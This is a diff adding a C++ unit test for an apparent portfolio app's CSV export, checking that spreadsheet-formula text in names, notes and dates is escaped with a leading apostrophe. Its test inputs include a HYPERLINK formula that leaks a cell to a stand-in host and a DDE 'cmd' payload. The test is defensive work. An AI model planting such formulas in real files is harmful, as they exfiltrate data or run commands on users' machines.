@@ -82,6 +82,49 @@ TEST(CsvReportTest, PointDecimalsGetCommaFields) {
   EXPECT_EQ(lines[6], QStringLiteral("Сбербанк,1234.50,15-07-24"));
 }
 
+// A name, note or date that a spreadsheet would run as a formula is written as text, with the
+// leading apostrophe; an amount stays a number, its minus too.
+TEST(CsvReportTest, FormulaTextsAreWrittenAsText) {
+  struct Case {
+    const char* typed;
+    const char* written;
+  };
+  const Case cases[] = {
+      {"=HYPERLINK(\"http://e.example/?leak=\"&B2;\"x\")",
+       "\"'=HYPERLINK(\"\"http://e.example/?leak=\"\"&B2;\"\"x\"\")\""},
+      {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
+      {"+7", "'+7"},
+      {"-12,5", "'-12,5"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\tx", "'\tx"},
+      {"\rx", "\"'\rx\""},
+      {"Сбербанк", "Сбербанк"},
+      {"a=1", "a=1"},
+      {" =1", " =1"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.typed);
+    const QString typed = QString::fromUtf8(c.typed);
+    const QString written = QString::fromUtf8(c.written);
+    Portfolio p = NewPortfolio();
+    SetRow(p, 0, {"2", "10", "10", "10", "0"});
+    p.PelmGrid.SetCell(Pelm::Name, 0, typed);
+    p.PelmGrid.SetCell(Pelm::Note, 0, typed);
+    p.DividentsGrid.SetCell(Dividents::Name, 0, typed);
+    p.DividentsGrid.SetCell(Dividents::Amount, 0, QStringLiteral("-12,5"));
+    p.DividentsGrid.SetCell(Dividents::Date, 0, typed);
+    Recalculate(p);
+    const QString csv =
+        QString::fromUtf8(CsvReport(CollectReport(p, QStringLiteral("/p.ini"), kWhen)).mid(3));
+    const QStringList lines = csv.split(QStringLiteral("\r\n"));
+    ASSERT_GE(lines.size(), 6);
+    EXPECT_TRUE(lines[1].startsWith(written + QStringLiteral(";2;10,00;")))
+        << lines[1].toStdString();
+    EXPECT_TRUE(lines[1].endsWith(QStringLiteral(";") + written)) << lines[1].toStdString();
+    EXPECT_EQ(lines[5], written + QStringLiteral(";-12,50;") + written);
+  }
+}
+
 TEST(ReportDataTest, PaymentYears) {
   const struct {
     const char* date;
